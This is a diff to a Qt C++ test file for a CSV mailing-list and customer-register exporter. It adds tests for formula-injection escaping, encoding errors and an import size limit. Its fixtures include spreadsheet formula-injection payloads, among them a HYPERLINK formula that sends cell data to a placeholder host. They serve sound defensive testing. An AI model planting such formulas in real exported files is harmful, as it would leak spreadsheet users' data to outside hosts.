@@ -7,6 +7,8 @@
 #include "testdb.h"
 
 #include <QBuffer>
+#include <QFile>
+#include <QTemporaryDir>
 #include <QTest>
 
 #include <memory>
@@ -31,6 +33,12 @@ private slots:
     void unreadableFiles_data();
     void unreadableFiles();
     void exportsTheRegister();
+    void formulaCellsRoundTrip_data();
+    void formulaCellsRoundTrip();
+    void apostropheFromASpreadsheet_data();
+    void apostropheFromASpreadsheet();
+    void importSizeLimit_data();
+    void importSizeLimit();
 
 private:
     QList<MailListMember> members(const QString& list) const
@@ -200,6 +208,10 @@ void TestListCsv::unreadableFiles_data()
     QTest::newRow("no header") << "a@x.fi;A\r\n"_ba << u"line 1: the header"_s;
     QTest::newRow("quote left open") << "email;name\r\nb@x.fi;\"B\r\nc@x.fi;C\r\n"_ba
                                      << u"line 2: a quoted field is not closed"_s;
+    QTest::newRow("byte-order mark, then not UTF-8")
+        << "\xEF\xBB\xBF"
+           "email;name\r\na@x.fi;\xC3\xA4\r\nb@x.fi;B\xE4r\r\n"_ba
+        << u"line 3: the file starts with a UTF-8 byte-order mark but is not valid UTF-8"_s;
 }
 
 void TestListCsv::unreadableFiles()
@@ -220,16 +232,20 @@ void TestListCsv::exportsTheRegister()
         cust.Add({PadAsNo(u"12"_s), u"A"_s, u"Äijä; \"Oy\""_s, u"00100"_s, u"Helsinki"_s, QString(),
                   QString(), QString(), QString(), PadAsNo(QString()), QString(), QString(),
                   QDate(1980, 1, 31), QVariant(), QString(), u"a@x.fi"_s, 10.5, QVariant(), 2});
+        cust.Add({PadAsNo(u"13"_s), u"A"_s, u"=HYPERLINK(\"http://x.test/?\"&A1)"_s, u"00100"_s,
+                  u"+358 40 123 4567"_s, QString(), QString(), QString(), QString(),
+                  PadAsNo(QString()), QString(), QString(), QVariant(), QVariant(), QString(),
+                  u"b@x.fi"_s, -2.5, QVariant(), 2});
         cust.Flush();
         tx.Commit();
     }
     QBuffer file;
     file.open(QIODevice::WriteOnly);
-    QCOMPARE(listcsv::exportCustomers(&db, &file), 1);
+    QCOMPARE(listcsv::exportCustomers(&db, &file), 2);
     QList<csv::Record> rows;
     QString error;
     QVERIFY(csv::parse(csv::decode(file.data()), &rows, &error));
-    QCOMPARE(rows.size(), 2);
+    QCOMPARE(rows.size(), 3);
     const QStringList& h = rows.at(0).fields;
     QCOMPARE(h.size(), 19);
     QCOMPARE(h.first(), u"AsNo"_s);
@@ -241,6 +257,103 @@ void TestListCsv::exportsTheRegister()
     QCOMPARE(r.at(h.indexOf(u"Laskutettu"_s)), u"10,5"_s);
     QCOMPARE(r.at(h.indexOf(u"SaakoMarkkinoida"_s)), u"2"_s);
     QCOMPARE(r.at(h.indexOf(u"AikaLeima"_s)), QString());
+    // A text a spreadsheet would run goes out behind an apostrophe; a phone number and a
+    // negative number as they are.
+    const QStringList& f = rows.at(2).fields;
+    QCOMPARE(f.at(h.indexOf(u"AsNimi"_s)), u"'=HYPERLINK(\"http://x.test/?\"&A1)"_s);
+    QCOMPARE(f.at(h.indexOf(u"PostiToimiPaikka"_s)), u"+358 40 123 4567"_s);
+    QCOMPARE(f.at(h.indexOf(u"Laskutettu"_s)), u"-2,5"_s);
+}
+
+void TestListCsv::formulaCellsRoundTrip_data()
+{
+    QTest::addColumn<QString>("name");
+    QTest::addColumn<QString>("written");
+    QTest::newRow("formula") << u"=HYPERLINK(\"http://x.test/?\"&A1)"_s
+                             << u"'=HYPERLINK(\"http://x.test/?\"&A1)"_s;
+    QTest::newRow("plus") << u"+A1+B1"_s << u"'+A1+B1"_s;
+    QTest::newRow("minus") << u"-1+cmd"_s << u"'-1+cmd"_s;
+    QTest::newRow("at sign") << u"@SUM(A1)"_s << u"'@SUM(A1)"_s;
+    QTest::newRow("tab") << u"\t=1"_s << u"'\t=1"_s;
+    QTest::newRow("carriage return") << u"\r=1"_s << u"'\r=1"_s;
+    QTest::newRow("phone number") << u"+358 40 123 4567"_s << u"+358 40 123 4567"_s;
+    QTest::newRow("phone number with brackets") << u"-(09) 123"_s << u"-(09) 123"_s;
+    QTest::newRow("apostrophe, then a letter") << u"'Ohara"_s << u"'Ohara"_s;
+    QTest::newRow("apostrophe, then a formula") << u"'=1+1"_s << u"''=1+1"_s;
+    QTest::newRow("two apostrophes, then a formula") << u"''-x"_s << u"'''-x"_s;
+    QTest::newRow("formula character later") << u"Oy =A1"_s << u"Oy =A1"_s;
+}
+
+// Exported cells a spreadsheet would run carry an apostrophe; importing the file gives back
+// exactly what was exported, a name that itself starts with an apostrophe included.
+void TestListCsv::formulaCellsRoundTrip()
+{
+    QFETCH(QString, name);
+    QFETCH(QString, written);
+    TDbEng* db = m_db->engine();
+    mailstore::saveList(db, u"Ulos"_s, {{name, u"a@x.fi"_s}});
+    QBuffer file;
+    file.open(QIODevice::WriteOnly);
+    QCOMPARE(listcsv::exportList(db, u"Ulos"_s, &file), 1);
+    QList<csv::Record> rows;
+    QString error;
+    QVERIFY(csv::parse(csv::decode(file.data()), &rows, &error));
+    QCOMPARE(rows.size(), 2);
+    QCOMPARE(rows.at(1).fields.value(1), written);
+
+    const listcsv::Import im = listcsv::read(db, u"Takaisin"_s, file.data(), false);
+    QVERIFY2(im.error.isEmpty(), qPrintable(im.error));
+    QCOMPARE(im.members.size(), 1);
+    QCOMPARE(im.members.first().name, name);
+}
+
+void TestListCsv::apostropheFromASpreadsheet_data()
+{
+    QTest::addColumn<QByteArray>("cell");
+    QTest::addColumn<QString>("name");
+    QTest::newRow("before a formula character") << "'=A1"_ba << u"=A1"_s;
+    QTest::newRow("before a letter") << "'Ohara"_ba << u"'Ohara"_s;
+    QTest::newRow("before a digit") << "'0401234567"_ba << u"'0401234567"_s;
+}
+
+// An apostrophe goes only where an export would have put it.
+void TestListCsv::apostropheFromASpreadsheet()
+{
+    QFETCH(QByteArray, cell);
+    QFETCH(QString, name);
+    const listcsv::Import im =
+        listcsv::read(m_db->engine(), u"L"_s, "email;name\r\na@x.fi;"_ba + cell + "\r\n", false);
+    QVERIFY2(im.error.isEmpty(), qPrintable(im.error));
+    QCOMPARE(im.members.size(), 1);
+    QCOMPARE(im.members.first().name, name);
+}
+
+void TestListCsv::importSizeLimit_data()
+{
+    QTest::addColumn<qint64>("size");
+    QTest::addColumn<bool>("read");
+    QTest::newRow("at the limit") << listcsv::MaxImportBytes << true;
+    QTest::newRow("one byte over") << listcsv::MaxImportBytes + 1 << false;
+}
+
+void TestListCsv::importSizeLimit()
+{
+    QFETCH(qint64, size);
+    QFETCH(bool, read);
+    QTemporaryDir dir;
+    QVERIFY(dir.isValid());
+    const QString path = dir.filePath(u"iso.csv"_s);
+    {
+        QFile f(path);
+        QVERIFY(f.open(QIODevice::WriteOnly));
+        QVERIFY(f.write("email;name\r\n") > 0);
+        QVERIFY(f.resize(size)); // the rest reads as zero bytes
+    }
+    QByteArray bytes;
+    QString error;
+    const listcsv::FileRead result = listcsv::readFile(path, &bytes, &error);
+    QCOMPARE(result, read ? listcsv::FileRead::Ok : listcsv::FileRead::TooLarge);
+    QCOMPARE(bytes.size(), read ? size : 0);
 }
 
 QTEST_GUILESS_MAIN(TestListCsv)
